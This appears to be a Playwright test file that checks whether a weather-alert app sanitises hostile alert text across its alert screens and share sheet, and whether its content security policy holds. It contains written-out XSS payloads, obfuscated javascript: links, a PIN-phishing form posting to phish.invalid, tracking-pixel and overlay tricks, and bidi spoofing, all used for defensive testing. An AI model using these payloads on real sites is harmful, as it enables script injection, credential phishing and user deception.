/**
 * Hostile alert texts through the whole path: the alert back end's answer, the database, every
 * screen that shows an alert (the alerts tab card, the place's list, the details) and the share
 * text. Nothing may run, load from another host, restyle the app, ask for input or send the app
 * page elsewhere, and the words stay readable.
 */
import type { Page } from '@playwright/test';
import { expect, openApp, test, type Sim } from './fixtures';
import { addMainPlace, screen, startOnHome } from './pages/places';
import { shownPageSelector } from './pages/screens';

const TRAVIS_TX = '048453'; // 78701, Austin

/** Every script payload leaves a mark that outlives the reloads of the journey. */
const ran = (name: string) => `localStorage.setItem('ran','${name}')`;

interface HostileCase {
  name: string;
  /** Goes into the headline, the description and the instruction unless one is given apart. */
  text: string;
  headline?: string;
  /** The words a reader still sees on every screen that shows the text. */
  shows: string;
  /** Links of the text, each tapped on the details screen. */
  links?: number;
}

const LONG_DESCRIPTION = '* WHAT...Flash flooding caused by excessive rainfall.<br><br>'.repeat(1700);

const cases: HostileCase[] = [
  { name: 'a script', text: `Flood <script>${ran('script')}</script>warning`, shows: 'Flood warning' },
  { name: 'an image with onerror', text: `Flood <img src="x" onerror="${ran('img')}">warning`, shows: 'Flood warning' },
  { name: 'an svg with onload', text: `Flood <svg onload="${ran('svg')}"><circle r="4"/></svg>warning`, shows: 'Flood warning' },
  {
    name: 'frames',
    text: `Flood <iframe src="http://frame.invalid/" onload="${ran('iframe')}"></iframe><iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>warning`,
    shows: 'Flood warning',
  },
  {
    name: 'a style sheet aimed at the app',
    // Text first: a leading style element would be parsed into the head, which no screen shows.
    text: 'Flood <style>ion-tab-bar{display:none!important} .alert-card{opacity:.05!important} ion-header{visibility:hidden}</style>warning',
    shows: 'Flood warning',
  },
  { name: 'a remote image', text: 'Flood <img src="http://tracker.invalid/t.png" width="1" height="1">warning', shows: 'Flood warning' },
  {
    name: 'a form asking for a PIN',
    text: 'Flood warning <form action="http://phish.invalid/collect" method="post"><input name="pin" type="password" placeholder="PIN" autofocus><button type="submit">Send</button></form>',
    shows: 'Flood warning Send',
  },
  {
    name: 'links of unsafe schemes and without a scheme',
    headline: 'Flood warning',
    text: [
      `<a href="javascript:${ran('javascript')}">one</a>`,
      `<a href="JaVa\tscript:${ran('tab')}">two</a>`,
      `<a href="data:text/html,<script>${ran('data')}</script>">three</a>`,
      '<a href="vbscript:msgbox(1)">four</a>',
      '<a href="//evil.invalid/x">five</a>',
      '<a href="\\\\evil.invalid\\x">six</a>',
      '<a href="/\\evil.invalid/x">seven</a>',
    ].join(' '),
    shows: 'one two three four five six seven',
    links: 7,
  },
  {
    name: 'a fixed full-screen notice',
    text: '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;font-size:48px">Session expired: call 555-0100</div>Flood warning',
    shows: 'Session expired: call 555-0100Flood warning',
  },
  { name: 'bidi override characters', text: 'Call \u202E0010-555-008\u202C now, \u2067not\u2069 later', shows: 'Call 0010-555-008 now, not later' },
  { name: 'emoji and accents', text: 'Aviso de inundación 🌊 — Évacuez la zone ⚠️ ¡Ya!', shows: 'Aviso de inundación 🌊 — Évacuez la zone ⚠️ ¡Ya!' },
];

/** The stand-ins' own origins; a request anywhere else is a leak. */
function ownOrigins(sim: Sim): Set<string> {
  return new Set((Object.values(sim.urls) as string[]).map((url) => new URL(url).origin));
}

const normalised = (text: string) => text.replace(/\s+/g, ' ').trim();

/** The app's own elements keep their look, and no overlay takes the taps meant for them. */
async function expectAppIntact(page: Page): Promise<void> {
  const look = await page.evaluate((shownPage) => {
    const shown = [...document.querySelectorAll(`ion-router-outlet > ${shownPage}`)].pop();
    // On a screen outside the tabs the tab bar lies under it.
    const tabBar = shown?.querySelector('ion-tab-bar');
    const header = shown?.querySelector('ion-header');
    const at = (element: Element | null | undefined) => {
      if (!element) return undefined;
      const box = element.getBoundingClientRect();
      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
      return hit !== null && (element.contains(hit) || element.shadowRoot?.contains(hit) === true);
    };
    return {
      fixedOverlays: [...document.querySelectorAll('.alert-card *, .alert-details *')].filter((node) => getComputedStyle(node).position === 'fixed').length,
      cardOpacities: [...(shown?.querySelectorAll('.alert-card') ?? [])].map((card) => getComputedStyle(card).opacity),
      headerVisible: header ? getComputedStyle(header).visibility : 'none',
      headerTakesTaps: at(header),
      tabBar: tabBar ? { display: getComputedStyle(tabBar).display, takesTaps: at(tabBar) } : undefined,
      outsideStyles: [...document.querySelectorAll('style')].filter((style) => /alert-card|ion-tab-bar/.test(style.textContent ?? '')).length,
    };
  }, shownPageSelector);
  expect(look.fixedOverlays).toBe(0);
  expect(look.cardOpacities.every((opacity) => opacity === '1')).toBe(true);
  expect(look.headerVisible).toBe('visible');
  expect(look.headerTakesTaps).toBe(true);
  if (look.tabBar) expect(look.tabBar).toEqual({ display: 'flex', takesTaps: true });
  expect(look.outsideStyles).toBe(0);
}

/** No element outside the allow-list made it into the page from the text. */
async function expectOnlyTextMarkup(page: Page, selector: string): Promise<void> {
  const foreign = await screen(page)
    .locator(selector)
    .evaluateAll((holders) =>
      holders.flatMap((holder) =>
        [...holder.querySelectorAll('*')]
          .filter(
            (element) =>
              !/^(BR|P|B|STRONG|I|EM|U|UL|OL|LI|H[3-6]|A)$/.test(element.tagName) ||
              [...element.attributes].some((attribute) => attribute.name !== 'href' && attribute.name !== 'id'),
          )
          .map((element) => element.outerHTML.slice(0, 80)),
      ),
    );
  expect(foreign).toEqual([]);
}

test.describe('Hostile alert text', () => {
  for (const hostile of cases) {
    test(`with ${hostile.name} runs, loads and restyles nothing and stays readable`, async ({ page, context, sim, control }) => {
      const origins = ownOrigins(sim);
      const foreignRequests: string[] = [];
      context.on('request', (request) => {
        const url = request.url();
        if (!url.startsWith('data:') && !url.startsWith('blob:') && !origins.has(new URL(url).origin)) foreignRequests.push(url);
      });
      const dialogs: string[] = [];
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      // The copy sheet stands in for the share sheet and shows the share text.
      await page.addInitScript(() => Reflect.deleteProperty(Navigator.prototype, 'share'));

      const headline = hostile.headline ?? hostile.text;
      const sent = await control.issueAlert({ eventCode: 'FFW', zones: [TRAVIS_TX], headline, description: hostile.text, instruction: hostile.text });
      await startOnHome(page, sim);
      await addMainPlace(page, sim, '78701');

      await openApp(page, sim, '/tabs/alerts');
      const card = screen(page).locator('.alerts-block--main .alert-card');
      await expect(card.locator('.alert-card__headline')).toHaveText(normalised(hostile.headline ?? hostile.shows), { useInnerText: true });
      await expectOnlyTextMarkup(page, '.alert-card__headline');
      await expectAppIntact(page);

      await card.click();
      await expect(page).toHaveURL(/\/alert_details\/location\/\d+$/);
      const details = screen(page).filter({ has: page.locator('.alert-details') });
      for (const part of ['.alert-details__description', '.alert-details__instruction']) {
        await expect(details.locator(part)).toHaveText(hostile.shows, { useInnerText: true });
      }
      await expectOnlyTextMarkup(page, '.alert-details__event > span, .alert-details__headline > h2, .alert-details__text');
      await expectAppIntact(page);
      expect(await details.getByRole('textbox').count()).toBe(0);

      const detailsUrl = page.url();
      const links = details.locator('.alert-details__description a');
      await expect(links).toHaveCount(hostile.links ?? 0);
      for (let index = 0; index < (hostile.links ?? 0); index++) {
        await links.nth(index).click();
        expect(page.url()).toBe(detailsUrl);
      }
      expect(context.pages()).toHaveLength(1);

      // The share text is the Part's plain text: line breaks as newlines, other markup as written, shown as text.
      await details.getByRole('button', { name: 'Share this Alert' }).click();
      const sheet = page.locator('ion-modal.share-sheet');
      const sharedText = sheet.locator('.share-sheet__text');
      await expect(sharedText).toBeVisible();
      const lines = (text: string | null) => (text ?? '').replace(/<br\s*\/?>/gi, '\n');
      expect(await sharedText.textContent()).toBe([headline, sent.affected_areas, hostile.text, hostile.text].map(lines).join('\n\n'));
      expect(await sharedText.locator('*').count()).toBe(0);
      await sheet.getByRole('button', { name: 'Close' }).click();
      await expect(sheet).toBeHidden();

      await details.getByRole('button', { name: 'Close' }).click();
      await expect(page).toHaveURL(/\/tabs\/alerts$/);
      await screen(page).locator('.alerts-block--main ion-item').click();
      await expect(page).toHaveURL(/\/alerts_list\/location\/\d+$/);
      const listCard = screen(page).locator('.alert-card');
      await expect(listCard).toHaveCount(1);
      await expect(listCard.locator('.alert-card__headline')).toHaveText(normalised(hostile.headline ?? hostile.shows), { useInnerText: true });
      await expectAppIntact(page);

      expect(await page.evaluate(() => localStorage.getItem('ran'))).toBeNull();
      expect(dialogs).toEqual([]);
      expect(foreignRequests).toEqual([]);
      expect(page.url()).toMatch(new RegExp(`^${sim.urls.app}/`));
    });
  }

  test('with a description of 100 KB shows and shares it whole', async ({ page, sim, control }) => {
    await page.addInitScript(() => Reflect.deleteProperty(Navigator.prototype, 'share'));
    await control.issueAlert({ eventCode: 'FFW', zones: [TRAVIS_TX], headline: 'Flash Flood Warning', description: LONG_DESCRIPTION });
    await startOnHome(page, sim);
    await addMainPlace(page, sim, '78701');
    await openApp(page, sim, '/tabs/alerts');
    await screen(page).locator('.alerts-block--main .alert-card').click();
    const description = screen(page).locator('.alert-details__description');
    await expect(description.locator('br')).toHaveCount(3400);
    expect((await description.textContent())?.length).toBe(LONG_DESCRIPTION.replace(/<br><br>/g, '').length);
    await screen(page).getByRole('button', { name: 'Share this Alert' }).click();
    await expect(page.locator('.share-sheet__text')).toContainText(`${'* WHAT...Flash flooding caused by excessive rainfall.\n\n'.repeat(3)}`);
    expect((await page.locator('.share-sheet__text').textContent())?.includes(LONG_DESCRIPTION.replace(/<br>/g, '\n'))).toBe(true);
  });

  test('a link without an absolute address that reaches the page anyway navigates nowhere', async ({ page, context, sim }) => {
    await startOnHome(page, sim);
    const appUrl = page.url();
    const origins = ownOrigins(sim);
    const foreignRequests: string[] = [];
    context.on('request', (request) => {
      if (!origins.has(new URL(request.url()).origin)) foreignRequests.push(request.url());
    });
    // As markup that bypassed the sanitiser would: the link rule alone stands between it and the page.
    for (const href of ['//evil.invalid/x', '\\\\evil.invalid\\x', '/\\evil.invalid/x', 'relative/x', '/tabs/alerts', 'JaVa\tscript:document.title="ran"']) {
      await screen(page)
        .locator('ion-content')
        .first()
        .evaluate((content, address) => {
          const link = document.createElement('a');
          link.setAttribute('href', address);
          link.className = 'injected-link';
          link.textContent = address;
          content.append(link);
        }, href);
      await screen(page).locator('.injected-link').last().click();
      expect(page.url(), href).toBe(appUrl);
    }
    expect(context.pages()).toHaveLength(1);
    expect(await page.title()).not.toBe('ran');
    expect(foreignRequests).toEqual([]);
  });

  test('that gets past the sanitiser still meets the page policy: no eval, inline script, outside image or frame', async ({ page, sim, policyBreaches }) => {
    await startOnHome(page, sim);
    const shipped = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(shipped).toContain("script-src 'self' 'wasm-unsafe-eval';");
    await page.evaluate(() => {
      const seen: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.effectiveDirective} ${event.originalPolicy}`));
      (window as unknown as { seen: string[] }).seen = seen;
      // A string handed to a timer is evaluated by the page itself (code run by the test is not held to the policy).
      // eslint-disable-next-line @typescript-eslint/no-implied-eval -- the string is the attack: the page's policy must refuse it
      setTimeout("localStorage.setItem('ran', 'timer')", 0);
      const script = document.createElement('script');
      script.textContent = `localStorage.setItem('ran', 'inline')`;
      document.body.append(script);
      const image = document.createElement('img');
      image.src = 'http://tracker.invalid/t.png';
      const frame = document.createElement('iframe');
      frame.src = 'https://frame.invalid/';
      document.body.append(image, frame);
    });

    // Each is refused by the page's own policy (the one that allows https: servers), whatever the host sends.
    const byShippedPolicy = async () =>
      (await page.evaluate(() => (window as unknown as { seen: string[] }).seen))
        .filter((seen) => seen.includes(`connect-src 'self' https:`))
        .map((seen) => seen.split(' ')[0]);
    await expect.poll(byShippedPolicy).toEqual(expect.arrayContaining(['script-src', 'script-src-elem', 'img-src', 'frame-src']));
    expect(await page.evaluate(() => localStorage.getItem('ran'))).toBeNull();
    expect(policyBreaches.length).toBeGreaterThan(0);
    policyBreaches.length = 0;
  });
});
